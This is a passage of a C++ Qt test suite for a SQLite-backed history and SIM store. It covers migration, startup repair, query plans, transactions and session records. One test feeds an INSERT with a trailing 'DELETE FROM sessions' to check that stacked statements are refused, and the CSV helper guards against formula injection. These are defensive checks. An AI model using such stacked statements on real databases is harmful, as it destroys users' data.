// History and SIM stores on real SQLite files in temporary folders.
#include "base/clock.h"
#include "base/numbers.h"
#include "storage/history.h"
#include "storage/sims.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QLockFile>
#include <QProcess>
#include <QRegularExpression>
#include <QSet>
#include <QSysInfo>
#include <QTemporaryDir>
#include <QTest>
#include <algorithm>
#include <atomic>
#include <chrono>
#include <condition_variable>
#include <memory>
#include <mutex>
#include <optional>
#include <random>
#include <thread>
#include <vector>

#ifndef Q_OS_WIN
#include <sys/stat.h>

#include <cerrno>

#include "fifo_release.h"
#include "file_size_limit.h"
#endif

using namespace parlune::storage;
using parlune::base::ScopedWallClock;

namespace {

// Runs the history store and the SIM store on real SQLite files: opening, migration, repair and
// locking first, then statements, dialogue records, CSV export, SIM cards, alerts, published
// values, threads and competing copies. A test takes its own folder from new_db(), because an open
// store keeps a lock file beside its database; several close a store and reopen its path to see
// what opening changes. Stamps are made comparable by installing a fixed clock for a block. The
// helpers ahead of the class read schema, files and memory figures, and expected_csv rebuilds an
// export independently of the store's writer.
QDateTime at(const char* stamp) {
    return QDateTime::fromString(QString::fromLatin1(stamp), QStringLiteral("yyyy-MM-dd HH:mm:ss"));
}

// A clock fixed at one stamp for the life of the object.
struct FixedClock {
    // The stamp is parsed once and captured by value, so each reading of the clock gives the same
    // time. Tests that need two moments put each FixedClock in a block of its own, so that the
    // first is gone before the next is installed.
    explicit FixedClock(const char* stamp) : clock([t = at(stamp)] { return t; }) {}
    ScopedWallClock clock;
};

QStringList column_names(HistoryStore& s, const QString& table) {
    QStringList out;
    for (const Row& r : s._query(QStringLiteral("PRAGMA table_info(%1)").arg(table)))
        out << *r.text(QStringLiteral("name"));
    return out;
}

// The first seven are the columns of kLegacySessions; the other thirteen are appended to an old
// file by the migration. As ALTER TABLE adds at the end, a migrated file shows this same order
// only if the columns are added in the order listed here.
const QStringList kAllSessionColumns = {"id",          "modem_id",  "operator",       "initial_code",
                                        "started_at",  "ended_at",  "status",         "kind",
                                        "method",      "op",        "target_number",  "amount_da",
                                        "spent",       "outcome",   "outcome_reason", "outcome_at",
                                        "resolved_by", "sms_after", "debit_counted",  "balance_reflected"};

// The file's own three indexes and the look-up indexes added at opening, by name.
const QStringList kAllIndexes = {"idx_sessions_outcome",      "idx_sessions_outcome_id",
                                 "idx_sessions_outcome_kind", "idx_sessions_outcome_modem_started",
                                 "idx_sessions_started",      "idx_sessions_status",
                                 "idx_steps_session"};

// Columns of an index in order, " DESC" after a descending one.
QStringList index_columns(HistoryStore& s, const QString& index) {
    QStringList out;
    // index_xinfo also lists auxiliary columns such as the rowid, marked with key 0, which are
    // skipped here. It is used because, unlike index_info, it tells which columns are descending.
    for (const Row& r : s._query(QStringLiteral("PRAGMA index_xinfo(%1)").arg(index)))
        if (*r.integer(QStringLiteral("key")) == 1)
            out << *r.text(QStringLiteral("name")) + (*r.integer(QStringLiteral("desc")) ? " DESC" : "");
    return out;
}

// A sessions table with the first seven columns only, and no steps table beside it. The migration
// tests create it through a bare Database so that the store finds a file it has to bring up to
// date.
const char kLegacySessions[] =
    "CREATE TABLE sessions (id INTEGER PRIMARY KEY AUTOINCREMENT, modem_id TEXT NOT NULL, "
    "operator TEXT NOT NULL DEFAULT '', initial_code TEXT NOT NULL, started_at TEXT NOT NULL, ended_at TEXT, "
    "status TEXT NOT NULL DEFAULT 'open')";

// A file that cannot be opened gives empty bytes, so the comparison in the calling test fails
// instead of this helper. It serves for /proc entries too, which report a size of zero but can be
// read to their end.
QByteArray read_all(const QString& path) {
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly))
        return {};
    return f.readAll();
}

// The export's file as its rule tells it, from the rows of the same statement read whole.
QByteArray expected_csv(HistoryStore& s) {
    // The first three bytes are the UTF-8 byte order mark, by which a spreadsheet recognises the
    // encoding. The heading is written even when no row follows.
    QByteArray out =
        "\xEF\xBB\xBF"
        "session;modem;operator;type;number;amount_da;result;initial_code;status;step;time;sent;"
        "received;source;elapsed_s;error\r\n";
    // The LEFT JOIN keeps a dialogue without steps as one line with its step columns NULL. Sorting
    // by session id and then idx makes the file independent of the dialogues' dates and of the
    // order in which steps were recorded.
    const Rows rows = s._query(
        "SELECT s.id AS session, s.modem_id, s.operator, s.kind, s.target_number, s.amount_da, s.outcome, "
        "s.initial_code, s.status, t.idx, t.ts, t.sent, t.received, t.source, t.elapsed, t.error "
        "FROM sessions s LEFT JOIN steps t ON t.session_id = s.id ORDER BY s.id, t.idx");
    for (const Row& r : rows) {
        for (int i = 0; i < r.size(); ++i) {
            if (i)
                out += ';';
            const Value& v = r.at(i);
            // Reals go through repr_real, which keeps 12.0 from becoming 12; other types use their
            // text, and NULL becomes an empty field.
            QByteArray field = v.is_real() ? parlune::base::repr_real(*v.real()).toUtf8()
                                           : v.text().value_or(QString()).toUtf8();
            // A sign before a whole number is plain data: "-580", "+213661000000", "-12,5" and
            // "-1e-05" match and stay as they are, while "-580 DA" and "--5" do not match and get
            // the apostrophe.
            static const QRegularExpression number(
                QStringLiteral("^[+-]?[0-9]+([.,][0-9]+)?([eE][+-]?[0-9]+)?$"));
            // Only text values are guarded, so a negative amount from the integer column is
            // written bare. This step has to come before the quoting: a text of carriage return
            // and "=1" must end with the apostrophe inside the quotes, and the quoting step would
            // otherwise hide the first character.
            if (v.is_text() && !field.isEmpty() && QByteArray("=+-@\t\r").contains(field[0]) &&
                !number.match(QString::fromUtf8(field)).hasMatch())
                field.prepend('\'');
            // A field holding a separator, a quote or a line break is wrapped in quotes, with the
            // quotes inside it doubled: a;b becomes "a;b". The comparison is by bytes, so the
            // UTF-8 of Arabic text passes through untouched.
            if (v.is_text() &&
                (field.contains(';') || field.contains('"') || field.contains('\r') || field.contains('\n')))
                field = '"' + field.replace("\"", "\"\"") + '"';
            out += field;
        }
        out += "\r\n";
    }
    return out;
}

// Peak resident memory above the present, in MB, of `fn` (Linux: the kernel's high-water mark, set back
// first); none where it cannot be told.
std::optional<double> extra_peak_mb(const std::function<void()>& fn) {
    // Finds the line that begins with the field name and a colon, and takes the first word after
    // it as a number of kilobytes. A field the kernel does not list gives no value, which
    // extra_peak_mb passes on as "cannot be told".
    auto status_kb = [](const QByteArray& field) -> std::optional<double> {
        for (const QByteArray& line : read_all("/proc/self/status").split('\n'))
            if (line.startsWith(field + ':'))
                return line.mid(field.size() + 1).trimmed().split(' ').value(0).toDouble();
        return std::nullopt;
    };
    // Writing 5 to clear_refs sets the process's peak resident size back to its present size.
    // Without that, a higher peak left by an earlier test would be counted as if `fn` had caused
    // it.
    QFile reset("/proc/self/clear_refs");
    if (!reset.open(QIODevice::WriteOnly) || reset.write("5") != 1)
        return std::nullopt;
    reset.close();
    // The baseline is read after the reset and right before the call, so the difference covers
    // `fn` and not what the process already held.
    const auto before = status_kb("VmRSS");
    fn();
    const auto peak = status_kb("VmHWM");
    if (!before || !peak)
        return std::nullopt;
    // Both figures are in kilobytes, hence the division by 1024 to get MB.
    return (*peak - *before) / 1024.0;
}

// Committed writes so far: the change counter in the file's header (bytes 24 to 27, big-endian), which
// every transaction that changed the file moves on by one.
quint32 commits_of(const QString& path) {
    // Zero also stands for a file that cannot be read, so callers compare the difference of two
    // readings and not one alone. The measure relies on SQLite's rollback journal: in WAL mode the
    // counter need not move with each commit.
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly) || !f.seek(24))
        return 0;
    const QByteArray b = f.read(4);
    if (b.size() != 4)
        return 0;
    // Each byte passes through quint8 first because char may be signed: a byte of 0x80 or more
    // would otherwise carry its sign into the higher bits and spoil the sum.
    return quint32(quint8(b[0])) << 24 | quint32(quint8(b[1])) << 16 | quint32(quint8(b[2])) << 8 |
           quint32(quint8(b[3]));
}

// All parties wait until the last one arrives, round after round. (std::barrier's waits can miss their
// wake-up with MinGW's libstdc++, which has no futex.)
class Barrier {
public:
    explicit Barrier(int parties) : parties_(parties) {}
    // Called by each party once per round. The last one to arrive starts the next generation and
    // returns without waiting; the others sleep until the generation they came in with is over.
    void arrive_and_wait() {
        std::unique_lock lock(m_);
        // Copied while the lock is held, before this arrival is counted, so that the thread knows
        // which round it belongs to.
        const quint64 generation = generation_;
        if (++arrived_ == parties_) {
            // The count goes back to zero before anyone is woken, because a woken thread may
            // arrive for the next round at once.
            arrived_ = 0;
            ++generation_;
            cv_.notify_all();
            return;
        }
        // The test is on the generation and not on arrived_: when a slow thread wakes, arrived_
        // may already be counting the next round. It also sends a thread back to sleep after a
        // spurious wake-up.
        cv_.wait(lock, [&] { return generation_ != generation; });
    }

private:
    std::mutex m_;
    std::condition_variable cv_;
    const int parties_;
    int arrived_ = 0;
    // Guarded by m_ like arrived_. It only ever grows, so a thread late to wake still sees that
    // its own round is past.
    quint64 generation_ = 0;
};

// The order is that of the device ids as text, which sim_scan_seen reproduces for its expected
// rows.
Rows all_sims(HistoryStore& s) {
    return s._query(QStringLiteral("SELECT * FROM sims ORDER BY device_id"));
}

}  // namespace

class TestStorage : public QObject {
    Q_OBJECT

    QTemporaryDir tmp_;
    // It only grows, so no two calls of fresh_path name the same folder. Some CSV tests also use
    // it to number their target files.
    int counter_ = 0;

    QString fresh_path() { return tmp_.filePath(QStringLiteral("h%1/history.db").arg(++counter_)); }
    // Makes the folder but not the file. The store does not create a missing folder, as
    // opening_errors shows, while a missing database file is created by the opening.
    QString new_db() {
        const QString p = fresh_path();
        QDir().mkpath(QFileInfo(p).absolutePath());
        return p;
    }

private Q_SLOTS:
    void initTestCase() {
        QVERIFY(tmp_.isValid());
        // Whatever looks up APPDATA in this process now lands in the temporary folder and not in
        // the profile of the user running the tests.
        qputenv("APPDATA", tmp_.path().toUtf8());
    }

    // ---- Opening: schema, migration, repair ----

    void new_file_schema() {
        HistoryStore s(new_db());
        QCOMPARE(column_names(s, "sessions"), kAllSessionColumns);
        QCOMPARE(column_names(s, "steps"), QStringList({"id", "session_id", "idx", "ts", "sent", "received",
                                                        "source", "elapsed", "error"}));
        QStringList idx;
        // Indexes that SQLite makes by itself for a constraint have no SQL text in sqlite_master,
        // so this condition leaves the ones created by a statement.
        for (const Row& r : s._query("SELECT name FROM sqlite_master WHERE type='index' AND sql IS NOT NULL "
                                     "ORDER BY name"))
            idx << *r.text(0);
        QCOMPARE(idx, kAllIndexes);
        // The three indexes every reader of the file relies on, column by column.
        QCOMPARE(index_columns(s, "idx_steps_session"), QStringList({"session_id"}));
        QCOMPARE(index_columns(s, "idx_sessions_started"), QStringList({"started_at DESC"}));
        QCOMPARE(index_columns(s, "idx_sessions_outcome"), QStringList({"outcome", "modem_id"}));
        QCOMPARE(*s._query("SELECT COUNT(*) FROM sessions").first().integer(0), 0);
        QCOMPARE(*s._query("SELECT COUNT(*) FROM steps").first().integer(0), 0);
        // Declarations as stored.
        const Rows info = s._query("PRAGMA table_info(sessions)");
        // Positions follow kAllSessionColumns from zero: 12 is spent, which may not be NULL, and
        // 11 is amount_da, where NULL means that no amount is known.
        QCOMPARE(*info[12].text("type"), QString("INTEGER"));
        QCOMPARE(*info[12].integer("notnull"), 1);
        QCOMPARE(*info[11].text("type"), QString("INTEGER"));
        QCOMPARE(*info[11].integer("notnull"), 0);
        // SQLite keeps this setting per connection and not in the file, so each opening has to
        // turn it on. The refusal of steps without a dialogue and the deletion of steps with their
        // dialogue both rest on it.
        QCOMPARE(*s._query("PRAGMA foreign_keys").first().integer(0), 1);
        QCOMPARE(*s._query("PRAGMA busy_timeout").first().integer(0), 5000);
    }

    // Look-ups that run on every monitor pass, balance read and badge refresh go by index, not by scan.
    void lookups_use_indexes_data() {
        QTest::addColumn<QString>("sql");
        QTest::addColumn<QString>("want");  // a text the plan must hold
        // COVERING means that the index alone holds every column the query needs, so the table
        // rows are not read at all.
        QTest::newRow("successful since")
            << "SELECT COUNT(*) FROM sessions WHERE modem_id=? AND outcome=? AND "
               "started_at >= ?"
            << "COVERING INDEX idx_sessions_outcome_modem_started";
        // SQLite answers an OR by index only when each side has a usable one; if either side lost
        // its index, the whole condition would fall back to a scan.
        QTest::newRow("pending or open") << "SELECT 1 FROM sessions WHERE modem_id=? AND (outcome=? OR "
                                            "(status='open' AND kind <> 'balance'))"
                                         << "MULTI-INDEX OR";
        QTest::newRow("count_outcome")
            << "SELECT COUNT(*) FROM sessions WHERE outcome=? AND kind <> 'balance'"
            << "COVERING INDEX idx_sessions_outcome_kind";
        // The index has to give the rows already in id order, so that LIMIT can stop early. A
        // temporary B-tree in the plan would mean that all rows of the outcome are collected and
        // sorted first.
        QTest::newRow("list by outcome")
            << "SELECT s.*, (SELECT COUNT(*) FROM steps t WHERE t.session_id = s.id) "
               "AS n FROM sessions s WHERE s.outcome = ? ORDER BY s.id DESC LIMIT ?"
            << "INDEX idx_sessions_outcome_id";
        QTest::newRow("open rows")
            << "UPDATE sessions SET status='interrupted', ended_at=? WHERE status='open'"
            << "INDEX idx_sessions_status";
    }

    void lookups_use_indexes() {
        QFETCH(QString, sql);
        QFETCH(QString, want);
        HistoryStore s(new_db());
        QString plan;
        Params params;
        // One value is bound for each placeholder because the store refuses a wrong number of
        // parameters. What it holds does not matter: EXPLAIN QUERY PLAN describes the statement
        // without running it, so the UPDATE in the table changes nothing.
        for (int i = 0; i < sql.count(u'?'); ++i)
            params << Value("x");
        for (const Row& r : s._query("EXPLAIN QUERY PLAN " + sql, params))
            plan += *r.text("detail") + u'\n';
        QVERIFY2(plan.contains(want), qPrintable(plan));
        QVERIFY2(!plan.contains("SCAN sessions") && !plan.contains("TEMP B-TREE"), qPrintable(plan));
    }

    void legacy_file_is_migrated() {
        const QString path = new_db();
        {
            // The bare Database does not add columns, so the file keeps its old shape. The block
            // ends the connection before the store opens the same path.
            Database db;
            db.open(path);
            db.exec(kLegacySessions);
            db.exec(
                "INSERT INTO sessions (modem_id, operator, initial_code, started_at, ended_at, status) "
                "VALUES ('m1','Djezzy','*100#','2023-01-01 10:00:00','2023-01-01 10:01:00','closed')");
            // This dialogue is left open and has no end, so opening the store has to do two things
            // with the row: give it the new columns and close it as interrupted.
            db.exec(
                "INSERT INTO sessions (modem_id, initial_code, started_at) VALUES ('m2','*200#','2023-01-02 "
                "10:00:00')");
        }
        FixedClock clock("2024-03-04 05:06:07");
        HistoryStore s(path);
        QCOMPARE(column_names(s, "sessions"), kAllSessionColumns);
        const Rows rows = s._query("SELECT * FROM sessions ORDER BY id");
        QCOMPARE(rows.size(), 2);
        // Old rows take the defaults of the added columns: kind "manual", empty texts and zero
        // flags. The three columns where nothing can be known, such as amount_da, stay NULL.
        for (const Row& r : rows) {
            QCOMPARE(*r.text("kind"), QString("manual"));
            for (const char* c :
                 {"method", "op", "target_number", "outcome", "outcome_reason", "resolved_by"})
                QCOMPARE(*r.text(c), QString());
            for (const char* c : {"spent", "debit_counted", "balance_reflected"})
                QCOMPARE(*r.integer(c), 0);
            for (const char* c : {"amount_da", "outcome_at", "sms_after"})
                QVERIFY(r.is_null(c));
        }
        QCOMPARE(*rows[0].text("status"), QString("closed"));
        QCOMPARE(*rows[0].text("ended_at"), QString("2023-01-01 10:01:00"));
        // The closed row kept its status and its end; the open one was ended at the time of this
        // opening. Neither gets an outcome, since a manual dialogue that spent nothing has none to
        // settle.
        QCOMPARE(*rows[1].text("status"), QString("interrupted"));
        QCOMPARE(*rows[1].text("ended_at"), QString("2024-03-04 05:06:07"));
        // steps table created beside it, with every index.
        QCOMPARE(column_names(s, "steps").size(), 9);
        QStringList idx;
        for (const Row& r : s._query("SELECT name FROM sqlite_master WHERE type='index' AND sql IS NOT NULL "
                                     "ORDER BY name"))
            idx << *r.text(0);
        QCOMPARE(idx, kAllIndexes);
    }

    void partial_migration_resumes() {
        const QString path = new_db();
        {
            // The file is put into the state of a migration that was interrupted: some columns are
            // there, others not. Opening has to look at what exists, because adding a column a
            // second time is an error in SQLite.
            Database db;
            db.open(path);
            db.exec(kLegacySessions);
            // An opening that stopped after three added columns, plus one from further down the list.
            db.exec("ALTER TABLE sessions ADD COLUMN kind TEXT NOT NULL DEFAULT 'manual'");
            db.exec("ALTER TABLE sessions ADD COLUMN method TEXT NOT NULL DEFAULT ''");
            db.exec("ALTER TABLE sessions ADD COLUMN op TEXT NOT NULL DEFAULT ''");
            db.exec("ALTER TABLE sessions ADD COLUMN outcome TEXT NOT NULL DEFAULT ''");
            db.exec(
                "INSERT INTO sessions (modem_id, initial_code, started_at, status, kind, outcome) "
                "VALUES ('m1','*1#','2023-01-01 00:00:00','closed','transfer','success')");
        }
        HistoryStore s(path);
        // The first ten names run up to op. In this file outcome was added right after them, so it
        // keeps the eleventh place, and the missing columns follow behind it in their usual order.
        QStringList expected = kAllSessionColumns.mid(0, 10);
        expected << "outcome";
        for (const QString& c : kAllSessionColumns.mid(10))
            if (c != "outcome")
                expected << c;
        QCOMPARE(column_names(s, "sessions"), expected);
        const Row r = s._query("SELECT * FROM sessions").first();
        // Values already stored in the columns added earlier survive; only the columns added now
        // are filled from defaults.
        QCOMPARE(*r.text("kind"), QString("transfer"));
        QCOMPARE(*r.text("outcome"), QString("success"));
        QCOMPARE(*r.integer("spent"), 0);
    }

    void reopening_changes_nothing() {
        const QString path = new_db();
        QString schema;
        Rows before;
        {
            FixedClock clock("2024-01-01 00:00:00");
            HistoryStore s(path);
            // The dialogue is a transfer closed without an outcome, which the next opening has to
            // mark for review. That makes the second opening the one that writes, and the third
            // the one that must not.
            const qint64 id = s.start_session("m1", QString("Djezzy"), "*1#", {.kind = "transfer"});
            s.end_session(id, "closed");
            for (const Row& r : s._query("SELECT sql FROM sqlite_master ORDER BY name"))
                schema += *r.text(0);
        }
        {
            FixedClock clock("2024-01-02 00:00:00");
            HistoryStore s(path);  // first repair: the transfer becomes "review"
            before = s._query("SELECT * FROM sessions");
        }
        // The third opening runs under yet another date, so any stamp written again would show in
        // the comparison of the rows.
        FixedClock clock("2024-01-03 00:00:00");
        HistoryStore s(path);
        QString again;
        for (const Row& r : s._query("SELECT sql FROM sqlite_master ORDER BY name"))
            again += *r.text(0);
        QCOMPARE(again, schema);
        QCOMPARE(s._query("SELECT * FROM sessions").first().values(), before.first().values());
        // The stamp is that of the second opening: once the row has an outcome, the repair passes
        // it by.
        QCOMPARE(*before.first().text("outcome_at"), QString("2024-01-02 00:00:00"));
    }

    void startup_repair_data() {
        // Two repairs act independently. An open dialogue becomes interrupted; a dialogue without
        // outcome goes to review if it is a transfer or a direct offer, or if it has spent, with
        // balance consultations excepted. Each row below moves one of these conditions.
        QTest::addColumn<QString>("status");
        QTest::addColumn<QString>("kind");
        QTest::addColumn<int>("spent");
        QTest::addColumn<QString>("outcome");
        QTest::addColumn<QString>("want_status");
        QTest::addColumn<QString>("want_outcome");
        QTest::addColumn<QString>("want_reason");
        QTest::newRow("open manual") << "open"
                                     << "manual" << 0 << ""
                                     << "interrupted"
                                     << ""
                                     << "";
        QTest::newRow("open transfer") << "open"
                                       << "transfer" << 0 << ""
                                       << "interrupted"
                                       << "review"
                                       << "interrupted";
        QTest::newRow("closed transfer") << "closed"
                                         << "transfer" << 0 << ""
                                         << "closed"
                                         << "review"
                                         << "interrupted";
        QTest::newRow("closed offer_direct") << "closed"
                                             << "offer_direct" << 0 << ""
                                             << "closed"
                                             << "review"
                                             << "interrupted";
        // A menu offer that has not spent is left without outcome, unlike a direct offer in the
        // same state just above.
        QTest::newRow("closed offer_menu") << "closed"
                                           << "offer_menu" << 0 << ""
                                           << "closed"
                                           << ""
                                           << "";
        QTest::newRow("manual spent") << "closed"
                                      << "manual" << 1 << ""
                                      << "closed"
                                      << "review"
                                      << "interrupted";
        // A balance consultation stays without outcome even when marked as spent.
        QTest::newRow("balance spent") << "closed"
                                       << "balance" << 1 << ""
                                       << "closed"
                                       << ""
                                       << "";
        QTest::newRow("pending_sms") << "closed"
                                     << "transfer" << 1 << "pending_sms"
                                     << "closed"
                                     << "pending_sms"
                                     << "old";
        // Only the status is repaired here: an outcome that is already decided is kept together
        // with its reason, also when the dialogue was still open.
        QTest::newRow("success") << "open"
                                 << "transfer" << 1 << "success"
                                 << "interrupted"
                                 << "success"
                                 << "old";
        QTest::newRow("failed") << "closed"
                                << "transfer" << 1 << "failed"
                                << "closed"
                                << "failed"
                                << "old";
        QTest::newRow("review") << "closed"
                                << "offer_direct" << 0 << "review"
                                << "closed"
                                << "review"
                                << "old";
    }

    void startup_repair() {
        QFETCH(QString, status);
        QFETCH(QString, kind);
        QFETCH(int, spent);
        QFETCH(QString, outcome);
        QFETCH(QString, want_status);
        QFETCH(QString, want_outcome);
        QFETCH(QString, want_reason);
        const QString path = new_db();
        {
            HistoryStore s(path);
            // Inserted by SQL so that status, kind, spent and outcome can be combined freely.
            // resolved_by and sms_after are filled on purpose, to show at the end that the repair
            // leaves them alone. An open row is given no end, as in a real interruption.
            s._exec(
                "INSERT INTO sessions (modem_id, initial_code, started_at, ended_at, status, kind, spent, "
                "outcome, "
                "outcome_reason, resolved_by, sms_after) VALUES ('m','*1#','2024-01-01 00:00:00',?,?,?,?,?,?,"
                "'sms','2024-01-01 00:00:00')",
                {status == "open" ? Value() : Value("2024-01-01 00:01:00"), status, kind, spent, outcome,
                 outcome.isEmpty() ? "" : "old"});
        }
        FixedClock clock("2024-06-07 08:09:10");
        HistoryStore s(path);
        // The file is new, so its one row has id 1.
        const Row r = *s.raw_session(1);
        QCOMPARE(*r.text("status"), want_status);
        QCOMPARE(*r.text("ended_at"),
                 QString(status == "open" ? "2024-06-07 08:09:10" : "2024-01-01 00:01:00"));
        QCOMPARE(*r.text("outcome"), want_outcome);
        QCOMPARE(*r.text("outcome_reason"), want_reason);
        // outcome_at is stamped only when the repair itself wrote the outcome. For the rows that
        // came with one, the column was never filled and has to stay NULL.
        if (outcome.isEmpty() && !want_outcome.isEmpty())
            QCOMPARE(*r.text("outcome_at"), QString("2024-06-07 08:09:10"));
        else
            QVERIFY(r.is_null("outcome_at"));
        QCOMPARE(*r.text("resolved_by"), QString("sms"));
        QCOMPARE(*r.text("sms_after"), QString("2024-01-01 00:00:00"));
    }

    void opening_errors() {
        // Missing folder: the database's own error, no store.
        QVERIFY_THROWS_EXCEPTION(StorageError, HistoryStore{tmp_.filePath("missing/dir/history.db")});
        // Not a database.
        const QString path = new_db();
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly));
        // SQLite recognises its files by a fixed header text, so a page full of one letter is
        // refused as soon as it is read. By then the store may already hold its lock, hence the
        // check below that the lock file is gone.
        f.write(QByteArray(4096, 'x'));
        f.close();
        QVERIFY_THROWS_EXCEPTION(StorageError, HistoryStore{path});
        // The failed opening left no lock behind.
        QVERIFY(!QFile::exists(path + ".lock"));
    }

    // ---- Statements ----

    void statements() {
        HistoryStore s(new_db());
        QVERIFY(s._query("SELECT * FROM sessions").isEmpty());
        // One statement only: nothing of a second statement runs, nor of the first.
        QVERIFY_THROWS_EXCEPTION(StorageError,
                                 s._exec("INSERT INTO sessions (modem_id, initial_code, started_at) VALUES "
                                         "('a','b','c'); DELETE FROM sessions"));
        QVERIFY_THROWS_EXCEPTION(StorageError, s._query("SELECT 1; SELECT 2"));
        // Zero rows prove both halves: had the INSERT ahead of the semicolon been run, or run and
        // then undone by the DELETE alone, the test could not tell a refusal from a completed
        // pair; the exception above settles which it was.
        QCOMPARE(*s._query("SELECT COUNT(*) AS n FROM sessions").first().integer("n"), 0);
        // A trailing ";" or comment is still one statement.
        QCOMPARE(*s._query("SELECT 7 AS x; -- done").first().integer("x"), 7);
        // Rows by name and position, types kept, NULL apart from empty.
        const Row r = s._query("SELECT 1 AS i, 2.5 AS r, 'é' AS t, NULL AS z, '' AS e").first();
        // The type of a value is more than a detail: the CSV export writes a real through
        // repr_real and guards texts only, so a row must not turn one type into another.
        QVERIFY(r.value("i").is_integer());
        QVERIFY(r.value("r").is_real());
        QCOMPARE(*r.real(1), 2.5);
        QCOMPARE(*r.text("t"), QString("é"));
        QVERIFY(!r.text("z").has_value());
        QVERIFY(r.text("e").has_value());
        // An unknown column name is an error and not a NULL, so a misspelt name cannot pass for a
        // missing value.
        QVERIFY_THROWS_EXCEPTION(StorageError, r.value("nope"));
        // A bad statement: an error, and the store stays usable.
        QVERIFY_THROWS_EXCEPTION(StorageError, s._exec("UPDATE nowhere SET x=1"));
        try {
            // The columns that may not be NULL are given here, so the statement can fail for one
            // reason only: no dialogue has the id 999. The message is checked because any other
            // StorageError would also land in the catch.
            s._exec("INSERT INTO steps (session_id, idx, ts, sent) VALUES (999, 0, 'x', 'y')");
            QFAIL("foreign key not enforced");
        } catch (const StorageError& e) {
            QVERIFY2(e.message().contains("FOREIGN KEY"), qPrintable(e.message()));
        }
        QVERIFY(s._exec("INSERT INTO sessions (modem_id, initial_code, started_at) VALUES (?,?,?)",
                        {"m", "c", "t"})
                    .lastrowid > 0);
        // Scripts: statements before a failing one stay applied.
        QVERIFY_THROWS_EXCEPTION(StorageError, s._executescript("CREATE TABLE a1 (x); CREATE TABLE a1 (x); "
                                                                "CREATE TABLE a2 (x);"));
        // Only a1 is there: it was created by the first statement, creating it again failed, and
        // the statement for a2 was not reached. A script is therefore not undone as a whole unless
        // the caller wraps it in a transaction.
        QCOMPARE(*s._query("SELECT COUNT(*) FROM sqlite_master WHERE name IN ('a1','a2')").first().integer(0),
                 1);
        // Wrong number of parameters.
        QVERIFY_THROWS_EXCEPTION(StorageError, s._query("SELECT ?", {}));
    }

    void closed_store_fails() {
        const QString path = new_db();
        HistoryStore s(path);
        s.close();
        // After close() each call has to fail with StorageError, so that a late caller gets an
        // error it can handle.
        QVERIFY(!s.is_open());
        QVERIFY_THROWS_EXCEPTION(StorageError, s._exec("SELECT 1"));
        QVERIFY_THROWS_EXCEPTION(StorageError, s._query("SELECT 1"));
        QVERIFY_THROWS_EXCEPTION(StorageError, s._executescript("SELECT 1;"));
        QVERIFY_THROWS_EXCEPTION(StorageError, s.start_session("m", std::nullopt, "c"));
        s.close();  // never fails
        // The folder is free again.
        HistoryStore again(path);
        // The first store object still exists at this point, so it was close() and not the
        // destructor that gave the lock back.
        QVERIFY(again.is_open());
    }

    void now_stamp_format() {
        FixedClock clock("2024-01-05 08:05:03");
        QCOMPARE(_now(), QString("2024-01-05 08:05:03"));
        HistoryStore s(new_db());
        const qint64 id = s.start_session("m", QString(), "*1#");
        QCOMPARE(s.get_session(id)->started_at, QString("2024-01-05 08:05:03"));
        // Read from the raw row as well, because the stamp is kept as text: queries compare and
        // sort it as text, which works only while this format has fixed widths from year down to
        // second.
        QCOMPARE(*s.raw_session(id)->value("started_at").text(), QString("2024-01-05 08:05:03"));
        QVERIFY(s.raw_session(id)->value("started_at").is_text());
    }

    void transaction_commits_or_rolls_back() {
        HistoryStore s(new_db());
        s.transaction([&] {
            s.start_session("m", QString(), "a");
            s.start_session("m", QString(), "b");
        });
        QCOMPARE(s.list_sessions().size(), 2);
        // The inner transaction must not commit on its own. The exception comes after it has
        // ended, and still both "c" and "d" have to vanish, leaving the two rows from before.
        QVERIFY_THROWS_EXCEPTION(std::runtime_error, s.transaction([&] {
            s.start_session("m", QString(), "c");
            s.transaction([&] { s.start_session("m", QString(), "d"); });  // joins the outer one
            throw std::runtime_error("boom");
        }));
        QCOMPARE(s.list_sessions().size(), 2);
        // A database error inside rolls back as well, and the store goes on.
        QVERIFY_THROWS_EXCEPTION(StorageError, s.transaction([&] {
            s.start_session("m", QString(), "e");
            // No dialogue has this id, so the foreign key refuses the step; the row for "e", which
            // by itself was correct, is undone along with it.
            s.add_step(12345, 0, "x", "", "none", 0.0);
        }));
        QCOMPARE(s.list_sessions().size(), 2);
        // If a failed transaction had been left open, this insert would be swallowed by it or
        // refused, so the call shows that the store is back in its ordinary state.
        s.start_session("m", QString(), "f");
        QCOMPARE(s.list_sessions().size(), 3);
    }

    // ---- Dialogue records ----

    void start_and_get_session() {
        FixedClock clock("2024-05-01 10:00:00");
        HistoryStore s(new_db());
        // An absent operator is stored as an empty text, since the column may not be NULL; reading
        // it back therefore gives "" and not a missing value.
        const qint64 a = s.start_session("m1", std::nullopt, "*100#");
        const qint64 b = s.start_session("m1", QString(), "*101#",
                                         {.kind = "transfer",
                                          .method = "flexy",
                                          .op = "Mobilis",
                                          .target_number = "0661000000",
                                          .amount_da = 100});
        QVERIFY(b > a);
        const SessionRow ra = *s.get_session(a);
        QCOMPARE(ra.operator_name, QString(""));
        QCOMPARE(ra.status, QString("open"));
        QVERIFY(!ra.ended_at);
        QCOMPARE(ra.steps, 0);
        QCOMPARE(ra.kind, QString("manual"));
        QVERIFY(!ra.amount_da);
        const SessionRow rb = *s.get_session(b);
        QCOMPARE(rb.kind, QString("transfer"));
        QCOMPARE(rb.method, QString("flexy"));
        QCOMPARE(rb.op, QString("Mobilis"));
        QCOMPARE(rb.target_number, QString("0661000000"));
        QCOMPARE(*rb.amount_da, 100);
        const Row raw = *s.raw_session(b);
        // The raw row has the twenty columns of kAllSessionColumns, including those that
        // SessionRow does not have to carry.
        QCOMPARE(raw.size(), 20);
        QCOMPARE(*raw.integer("spent"), 0);
        QVERIFY(raw.is_null("sms_after"));
        QVERIFY(!s.get_session(9999));
        QVERIFY(!s.raw_session(9999));
        // Same second: still newest id first.
        const QList<SessionRow> list = s.list_sessions();
        // Both rows carry the same started_at because the clock is fixed, so the date cannot
        // decide the order and the id has to.
        QCOMPARE(list.size(), 2);
        QCOMPARE(list[0].id, b);
        QCOMPARE(list[0].started_at, list[1].started_at);
    }

    void end_mark_and_outcome_rules() {
        HistoryStore s(new_db());
        qint64 id;
        {
            FixedClock clock("2024-05-01 10:00:00");
            id = s.start_session("m1", QString("Djezzy"), "*1#");
            s.end_session(id, "closed");
        }
        {
            FixedClock clock("2024-05-01 11:00:00");
